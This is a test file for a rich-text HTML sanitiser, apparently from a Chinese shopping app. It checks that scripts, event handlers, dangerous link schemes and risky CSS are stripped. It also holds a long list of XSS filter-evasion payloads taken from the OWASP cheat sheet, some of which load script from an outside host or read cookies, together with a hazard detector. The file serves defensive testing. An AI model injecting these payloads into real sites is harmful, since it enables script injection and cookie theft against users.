// @vitest-environment happy-dom
import { afterEach, describe, expect, it, vi } from 'vitest';
import { appEnvConfig } from '@/env/config';
import { format_content } from './rich-text';

function parse(html: string): HTMLElement {
  const box = document.createElement('div');
  box.innerHTML = html;
  return box;
}

describe('format_content', () => {
  afterEach(() => {
    vi.unstubAllGlobals();
  });

  it('keeps formatting and text', () => {
    const out = parse(
      format_content(
        '<p style="color:red;text-align:center"><strong>阿莫西林</strong> 胶囊</p>',
      ),
    );
    expect(out.querySelector('strong')?.textContent).toBe('阿莫西林');
    expect(out.querySelector('p')?.getAttribute('style')).toBe(
      'color:red;text-align:center',
    );
  });

  it('removes scripts, styles, frames, forms and vector graphics with their content', () => {
    const out = format_content(
      '<p>ok</p><script>alert(1)</script><style>p{}</style><iframe src="https://x.test"></iframe>' +
        '<form><input></form><object></object><svg onload="alert(1)"><text>t</text></svg><!-- note -->',
    );
    expect(out).toBe('<p>ok</p>');
  });

  it('keeps the text of an unknown element', () => {
    expect(format_content('<p><blink>特价</blink></p>')).toBe('<p>特价</p>');
  });

  it('removes event handler attributes', () => {
    const img = parse(
      format_content(
        '<img src="https://cdn.test/a.png" onerror="alert(1)" onload="x()">',
      ),
    ).querySelector('img');
    expect(img?.getAttributeNames().some((name) => name.startsWith('on'))).toBe(
      false,
    );
  });

  it.each([
    ['javascript:alert(1)'],
    [' java\tscript:alert(1)'],
    ['data:text/html,<b>x</b>'],
    ['vbscript:x'],
    ['/pages/user/index/index'],
  ])('drops the link address %j', (href) => {
    const a = parse(format_content(`<a href="${href}">看看</a>`)).querySelector(
      'a',
    );
    expect(a?.textContent).toBe('看看');
    expect(a?.hasAttribute('href')).toBe(false);
  });

  it.each([
    ['https://shop.test/x'],
    ['http://shop.test/x'],
    ['mailto:a@b.cn'],
    ['tel:4001234567'],
  ])('keeps the link address %s and opens it outside the app', (href) => {
    const a = parse(format_content(`<a href="${href}">看看</a>`)).querySelector(
      'a',
    );
    expect(a?.getAttribute('href')).toBe(href);
    expect(a?.getAttribute('target')).toBe('_blank');
    expect(a?.getAttribute('rel')).toBe('noopener noreferrer');
  });

  it('fits pictures to the width, dropping a fixed height', () => {
    const img = parse(
      format_content(
        '<img src="https://cdn.test/a.png" width="750" height="1200" style="height:1200px;min-width:800px;border:0">',
      ),
    ).querySelector('img');
    expect(img?.getAttribute('style')).toBe(
      'border:0;max-width:100%;height:auto;display:block',
    );
    expect(img?.hasAttribute('height')).toBe(false);
  });

  it.each([
    ['/uploads/a.png', `${appEnvConfig.app_url}/uploads/a.png`],
    ['uploads/a.png', `${appEnvConfig.app_url}/uploads/a.png`],
    ['//cdn.test/a.png', 'https://cdn.test/a.png'],
    ['https://cdn.test/a.png', 'https://cdn.test/a.png'],
  ])('gives the picture %s the address %s', (src, expected) => {
    expect(
      parse(format_content(`<img src="${src}">`))
        .querySelector('img')
        ?.getAttribute('src'),
    ).toBe(expected);
  });

  it.each([
    ['javascript:alert(1)'],
    ['data:image/png;base64,AAAA'],
    ['file:///etc/passwd'],
  ])('removes a picture whose address is %s', (src) => {
    expect(
      parse(format_content(`<p>x<img src="${src}"></p>`)).querySelector('img'),
    ).toBeNull();
  });

  it('removes a cleartext picture from an app that runs on https', () => {
    vi.stubGlobal('location', { protocol: 'https:' });
    const out = parse(
      format_content(
        '<p>x<img src="http://cdn.test/a.png"><img src="https://cdn.test/b.png"></p>',
      ),
    );
    expect(
      [...out.querySelectorAll('img')].map((img) => img.getAttribute('src')),
    ).toEqual(['https://cdn.test/b.png']);
  });

  it('drops styles that load resources or leave the flow', () => {
    const p = parse(
      format_content(
        '<p style="background:url(https://x.test/t.png);position:fixed;color:blue">x</p>',
      ),
    ).querySelector('p');
    expect(p?.getAttribute('style')).toBe('color:blue');
  });

  it.each([
    ['list-style:image-set("https://x.test/a.png" 1x);color:red', 'color:red'],
    [
      'list-style-type:disc;list-style:url(https://x.test/a.png)',
      'list-style-type:disc',
    ],
    ['margin-top:-2000px;margin-bottom:8px', 'margin-bottom:8px'],
    ['margin:0 -10px;padding:4px', 'padding:4px'],
    ['margin-left:-.5em', null],
    [
      'display:block;position:absolute;top:0;left:0;z-index:9999',
      'display:block',
    ],
    ['width:calc(100vw + 10px);height:var(--h)', null],
    ['font-family:attr(title);font-size:14px', 'font-size:14px'],
    [
      'color:rgb(51, 51, 51);background-color:rgba(0,0,0,.5)',
      'color:rgb(51, 51, 51);background-color:rgba(0,0,0,.5)',
    ],
    ['color:rgb(var(--c))', null],
    ['color:red/**/;font-weight:bold', 'font-weight:bold'],
    ['width:expression(alert(1))', null],
    ['color:\\72 ed', null],
  ])('keeps of the style %j only %j', (style, kept) => {
    const p = parse(format_content(`<p style='${style}'>x</p>`)).querySelector(
      'p',
    );
    expect(p?.getAttribute('style') ?? null).toBe(kept);
  });

  it('gives nothing for an empty or missing text', () => {
    expect(format_content('')).toBe('');
    expect(format_content(null)).toBe('');
    expect(format_content(undefined)).toBe('');
  });
});

// The filter-evasion vectors of the OWASP cheat sheet, with the mutation vectors later published
// against sanitisers: none may leave an element, attribute or address that runs script.
const EVASION_VECTORS: string[] = [
  '<SCRIPT SRC=https://xss.rocks/xss.js></SCRIPT>',
  `javascript:/*--></title></style></textarea></script></xmp><svg/onload='+/"/+/onmouseover=1/+/[*/[]/+alert(1)//'>`,
  `<IMG SRC="javascript:alert('XSS');">`,
  `<IMG SRC=javascript:alert('XSS')>`,
  `<IMG SRC=JaVaScRiPt:alert('XSS')>`,
  '<IMG SRC=`javascript:alert("RSnake says, \'XSS\'")`>',
  '<a onmouseover="alert(document.cookie)">xxs link</a>',
  '<a onmouseover=alert(document.cookie)>xxs link</a>',
  '<IMG """><SCRIPT>alert("XSS")</SCRIPT>"\\>',
  '<IMG SRC=javascript:alert(String.fromCharCode(88,83,83))>',
  `<IMG SRC=# onmouseover="alert('xxs')">`,
  `<IMG SRC= onmouseover="alert('xxs')">`,
  `<IMG onmouseover="alert('xxs')">`,
  '<IMG SRC=/ onerror="alert(String.fromCharCode(88,83,83))"></img>',
  '<img src=x onerror="&#0000106&#0000097&#0000118&#0000097&#0000115&#0000099&#0000114&#0000105&#0000112&#0000116&#0000058&#0000097&#0000108&#0000101&#0000114&#0000116&#0000040&#0000039&#0000088&#0000083&#0000083&#0000039&#0000041">',
  '<IMG SRC=&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;&#97;&#108;&#101;&#114;&#116;&#40;&#39;&#88;&#83;&#83;&#39;&#41;>',
  '<IMG SRC=&#0000106&#0000097&#0000118&#0000097&#0000115&#0000099&#0000114&#0000105&#0000112&#0000116&#0000058&#0000097&#0000108&#0000101&#0000114&#0000116&#0000040&#0000039&#0000088&#0000083&#0000083&#0000039&#0000041>',
  '<IMG SRC=&#x6A&#x61&#x76&#x61&#x73&#x63&#x72&#x69&#x70&#x74&#x3A&#x61&#x6C&#x65&#x72&#x74&#x28&#x27&#x58&#x53&#x53&#x27&#x29>',
  `<IMG SRC="jav\tascript:alert('XSS');">`,
  `<IMG SRC="jav&#x09;ascript:alert('XSS');">`,
  `<IMG SRC="jav&#x0A;ascript:alert('XSS');">`,
  `<IMG SRC="jav&#x0D;ascript:alert('XSS');">`,
  '<IMG SRC=java\0script:alert("XSS")>',
  `<IMG SRC=" &#14;  javascript:alert('XSS');">`,
  '<SCRIPT/XSS SRC="http://xss.rocks/xss.js"></SCRIPT>',
  '<BODY onload!#$%&()*~+-_.,:;?@[/|\\]^`=alert("XSS")>',
  '<SCRIPT/SRC="http://xss.rocks/xss.js"></SCRIPT>',
  '<<SCRIPT>alert("XSS");//\\<</SCRIPT>',
  '<SCRIPT SRC=http://xss.rocks/xss.js?< B >',
  '<SCRIPT SRC=//xss.rocks/.j>',
  `<IMG SRC="\`('XSS')"\``,
  '</TITLE><SCRIPT>alert("XSS");</SCRIPT>',
  `<INPUT TYPE="IMAGE" SRC="javascript:alert('XSS');">`,
  `<BODY BACKGROUND="javascript:alert('XSS')">`,
  `<IMG DYNSRC="javascript:alert('XSS')">`,
  `<IMG LOWSRC="javascript:alert('XSS')">`,
  `<STYLE>li {list-style-image: url("javascript:alert('XSS')");}</STYLE><UL><LI>XSS</br>`,
  `<svg/onload=alert('XSS')>`,
  `<BODY ONLOAD=alert('XSS')>`,
  `<BGSOUND SRC="javascript:alert('XSS');">`,
  `<BR SIZE="&{alert('XSS')}">`,
  `<LINK REL="stylesheet" HREF="javascript:alert('XSS');">`,
  `<META HTTP-EQUIV="refresh" CONTENT="0;url=javascript:alert('XSS');">`,
  `<META HTTP-EQUIV="refresh" CONTENT="0;url=data:text/html base64,PHNjcmlwdD5hbGVydCgnWFNTJyk8L3NjcmlwdD4K">`,
  `<IFRAME SRC="javascript:alert('XSS');"></IFRAME>`,
  `<IFRAME SRC=# onmouseover="alert(document.cookie)"></IFRAME>`,
  `<FRAMESET><FRAME SRC="javascript:alert('XSS');"></FRAMESET>`,
  `<TABLE BACKGROUND="javascript:alert('XSS')">`,
  `<TABLE><TD BACKGROUND="javascript:alert('XSS')">`,
  `<DIV STYLE="background-image: url(javascript:alert('XSS'))">`,
  `<DIV STYLE="background-image:\\0075\\0072\\006C\\0028'\\006a\\0061\\0076\\0061\\0073\\0063\\0072\\0069\\0070\\0074\\003a\\0061\\006c\\0065\\0072\\0074\\0028.1027\\0058.1053\\0053\\0027\\0029'\\0029">`,
  `<DIV STYLE="background-image: url(&#1;javascript:alert('XSS'))">`,
  `<DIV STYLE="width: expression(alert('XSS'));">`,
  `<IMG STYLE="xss:expr/*XSS*/ession(alert('XSS'))">`,
  `<p STYLE="color:red;width:expr/**/ession(alert('XSS'))">x</p>`,
  '<XSS STYLE="behavior: url(xss.htc);">',
  `<STYLE>@import'http://xss.rocks/xss.css';</STYLE>`,
  `<BASE HREF="javascript:alert('XSS');//">`,
  '<OBJECT TYPE="text/x-scriptlet" DATA="http://xss.rocks/scriptlet.html"></OBJECT>',
  '<EMBED SRC="data:image/svg+xml;base64,PHN2ZyB4bWxucz0iaHR0cDovL3d3dy53My5vcmcvMjAwMC9zdmciPjxzY3JpcHQ+YWxlcnQoMSk8L3NjcmlwdD48L3N2Zz4=" type="image/svg+xml" AllowScriptAccess="always"></EMBED>',
  '<a href="javascript&colon;alert(1)">x</a>',
  '<a href="&#14;javascript:alert(1)">x</a>',
  '<a href="jav&#x09;ascript:alert(1)">x</a>',
  '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">x</a>',
  '<a href="vbscript:msgbox(1)">x</a>',
  '<video poster="javascript:alert(1)"><source src="javascript:alert(1)" onerror="alert(1)"></video>',
  '<img src="https://cdn.test/a.png" srcset="javascript:alert(1) 1x">',
  '<form action="javascript:alert(1)"><button formaction="javascript:alert(1)">x</button></form>',
  '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>',
  '<form><math><mtext></form><form><mglyph><style></math><img src onerror=alert(1)>',
  '<noscript><p title="</noscript><img src=x onerror=alert(1)>">',
  '<svg></p><style><a id="</style><img src=1 onerror=alert(1)>">',
  '<template><img src=x onerror=alert(1)></template>',
];

const SCRIPTING_TAGS =
  /^(script|style|iframe|frame|frameset|object|embed|applet|svg|math|link|meta|base|form|input|button|template|noscript|bgsound)$/i;
const ADDRESS_ATTRIBUTES =
  /^(href|src|poster|background|dynsrc|lowsrc|action|formaction|data|srcset|xlink:href)$/i;

/** What in sanitised markup could run script or load from an address; nothing for safe markup. */
function scriptHazards(html: string): string[] {
  const hazards: string[] = [];
  for (const el of Array.from(parse(html).querySelectorAll('*'))) {
    if (SCRIPTING_TAGS.test(el.localName)) hazards.push(`<${el.localName}>`);
    for (const attr of Array.from(el.attributes)) {
      // eslint-disable-next-line no-control-regex -- browsers drop these before reading a scheme
      const value = attr.value.replace(/[\u0000-\u0020]/g, '');
      if (/^on/i.test(attr.name)) hazards.push(`${attr.name}=`);
      else if (
        ADDRESS_ATTRIBUTES.test(attr.name) &&
        !/^(https?:\/\/|mailto:|tel:)/i.test(value)
      )
        hazards.push(`${attr.name}=${attr.value}`);
      else if (
        attr.name === 'style' &&
        /url\(|expression|\\|[\w-]\(/i.test(
          value.replace(/\b(rgba?|hsla?)\(/gi, ''),
        )
      )
        hazards.push(`style=${attr.value}`);
    }
  }
  return hazards;
}

describe('format_content against filter-evasion vectors', () => {
  it.each(EVASION_VECTORS)(
    'leaves nothing that runs script of %s',
    (vector) => {
      const out = format_content(vector);
      expect(scriptHazards(out)).toEqual([]);
    },
  );
});
